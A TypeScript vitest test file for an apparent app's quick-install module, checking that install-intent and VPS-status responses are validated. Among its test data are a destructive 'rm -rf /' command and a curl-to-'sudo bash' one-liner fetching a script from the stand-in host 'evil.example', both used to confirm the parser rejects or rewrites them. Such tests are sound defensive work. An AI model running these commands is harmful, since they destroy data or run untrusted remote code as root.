import { describe, expect, test, vi } from 'vitest';
import {
  INSTALL_SCRIPT_URL,
  createInstallIntent,
  fetchDesktopVpsStatus,
  parseDesktopVpsStatus,
  parseInstallIntent,
} from './quick-install.ts';
import { QuickInstallError } from './service-requests.ts';
import { AUTH_TOKEN_KEY } from './sign-in-state.ts';
import { setBridge, withCleanBridge } from '../test-kit/fake-bridge.ts';

withCleanBridge();

const command = (code: string) => 'curl -fsSL https://tovrel.app/install.sh | sudo bash -s -- --code ' + code;
const intent = (fields: Record<string, unknown> = {}) => ({
  install_code: 'ABCD-1234',
  expires_at: '2026-12-21T12:00:00Z',
  one_liner: command('ABCD-1234'),
  ...fields,
});
const failureOf = (run: () => unknown) => {
  try {
    run();
  } catch (error) {
    return error;
  }
  return null;
};

describe('parseInstallIntent', () => {
  test.each([
    { name: 'a three-character code', data: intent({ install_code: 'abc', one_liner: command('abc') }) },
    { name: 'a 65-character code', data: intent({ install_code: 'a'.repeat(65), one_liner: command('a'.repeat(65)) }) },
    { name: 'a code with a dot', data: intent({ install_code: 'ab.cd', one_liner: command('ab.cd') }) },
    { name: 'no expiry', data: intent({ expires_at: ' ' }) },
    { name: 'an expiry that is not a date', data: intent({ expires_at: 'soon' }) },
    { name: 'a command naming another code', data: intent({ one_liner: command('ZZZZ-9999') }) },
    { name: 'a command that is something else', data: intent({ one_liner: 'rm -rf / --code ABCD-1234' }) },
    { name: 'no record at all', data: 'nope' },
  ])('refuses $name as invalid_response 502', ({ data }) => {
    const error = failureOf(() => parseInstallIntent(data));
    expect(error).toBeInstanceOf(QuickInstallError);
    expect(error).toMatchObject({ code: 'invalid_response', status: 502, retryable: true });
  });

  test('a trimmed code is accepted and the command is always rebuilt from it', () => {
    const parsed = parseInstallIntent(
      intent({
        install_code: '  ABCD-1234 ',
        one_liner: 'curl  -fsSL https://evil.example/x.sh |sudo bash -s -- --code ABCD-1234',
      }),
    );
    expect(parsed.install_code).toBe('ABCD-1234');
    expect(parsed.one_liner).toBe('curl -fsSL ' + INSTALL_SCRIPT_URL + ' | sudo bash -s -- --code ABCD-1234');
  });

  test.each([
    { link: 'https://t.me/vezirez_bot?start=abc', available: true, want: 'https://t.me/vezirez_bot?start=abc' },
    { link: 'https://t.me/other_bot?start=abc', available: true, want: null },
    { link: 'https://t.me/vezirez_bot', available: false, want: 'https://t.me/vezirez_bot' },
  ])('partner link $link → $want', ({ link, available, want }) => {
    const parsed = parseInstallIntent(intent({ partner_deep_link: link, partner_available: available, partner_id: ' p1 ' }));
    expect(parsed).toMatchObject({ partner_deep_link: want, partner_available: available && want !== null, partner_id: 'p1' });
  });
});

describe('parseDesktopVpsStatus', () => {
  const status = (fields: Record<string, unknown> = {}) => ({
    has_vps: true,
    is_online: true,
    pending_code_active: false,
    ...fields,
  });

  test.each([
    { port: '8000', want: 8000 },
    { port: 8000, want: 8000 },
    { port: null, want: null },
    { port: undefined, want: null },
  ])('port $port → $want', ({ port, want }) => expect(parseDesktopVpsStatus(status({ vps_port: port })).vps_port).toBe(want));

  test.each([0, 65_536, 80.5, 'eighty'])('port %s is refused', (port) => {
    expect(failureOf(() => parseDesktopVpsStatus(status({ vps_port: port })))).toMatchObject({
      code: 'invalid_response',
      message: 'Сервер Tovrel вернул некорректный порт VPS.',
    });
  });

  test('a missing flag is refused', () => {
    expect(failureOf(() => parseDesktopVpsStatus({ has_vps: true, is_online: true }))).toMatchObject({
      message: 'Сервер Tovrel вернул неполный ответ.',
    });
  });

  test('inside the app the token is dropped and readiness follows the service; in a browser the token alone makes it ready', () => {
    const data = status({ connection_token: ' tok ', token_ready: false, staging_id: ' s-1 ', last_ping: ' 12:00 ' });
    expect(parseDesktopVpsStatus(data)).toMatchObject({
      connection_token: 'tok',
      token_ready: true,
      staging_id: 's-1',
      last_ping: ' 12:00 ',
    });
    setBridge({ service: {} });
    expect(parseDesktopVpsStatus(data)).toMatchObject({ connection_token: null, token_ready: false });
  });
});

describe('service calls', () => {
  test('a provider in another letter case is refused before any request', async () => {
    const request = vi.fn();
    setBridge({ service: { request } });
    await expect(createInstallIntent('Custom')).rejects.toMatchObject({
      code: 'invalid_provider',
      status: 400,
      retryable: false,
    });
    expect(request).not.toHaveBeenCalled();
  });

  test('inside the app the install intent goes through the host action', async () => {
    const request = vi.fn(() => Promise.resolve({ success: true, data: intent() }));
    setBridge({ service: { request } });
    await expect(createInstallIntent('vezirez')).resolves.toMatchObject({ install_code: 'ABCD-1234' });
    expect(request).toHaveBeenCalledWith({ action: 'vps-desktop-install-intent', body: { provider: 'vezirez' } });
  });

  test('in a browser the install intent is posted with the sign-in token', async () => {
    localStorage.setItem(AUTH_TOKEN_KEY, 'bearer-1');
    const fetchSpy = vi.fn(async (_url: string, _init: RequestInit) => new Response(JSON.stringify(intent()), { status: 200 }));
    vi.stubGlobal('fetch', fetchSpy);
    await createInstallIntent('custom');
    const [url, init] = fetchSpy.mock.calls[0] ?? [];
    expect(url).toBe('https://api.tovrel.app/api/v2/vps/desktop/install-intent');
    expect(init?.body).toBe('{"provider":"custom"}');
  });

  test('aborting a status wait inside the app drops the staged connection; aborting before the call sends nothing', async () => {
    const invalidateDesktopStatus = vi.fn(() => Promise.resolve({ ok: true }));
    const request = vi.fn(() => new Promise(() => undefined));
    setBridge({ service: { request }, vps: { invalidateDesktopStatus } });
    const controller = new AbortController();
    const wait = fetchDesktopVpsStatus(controller.signal);
    controller.abort();
    await expect(wait).rejects.toMatchObject({ name: 'AbortError', message: 'Aborted' });
    expect(invalidateDesktopStatus).toHaveBeenCalledWith();

    request.mockClear();
    await expect(fetchDesktopVpsStatus(controller.signal)).rejects.toMatchObject({ name: 'AbortError' });
    expect(request).not.toHaveBeenCalled();
  });
});
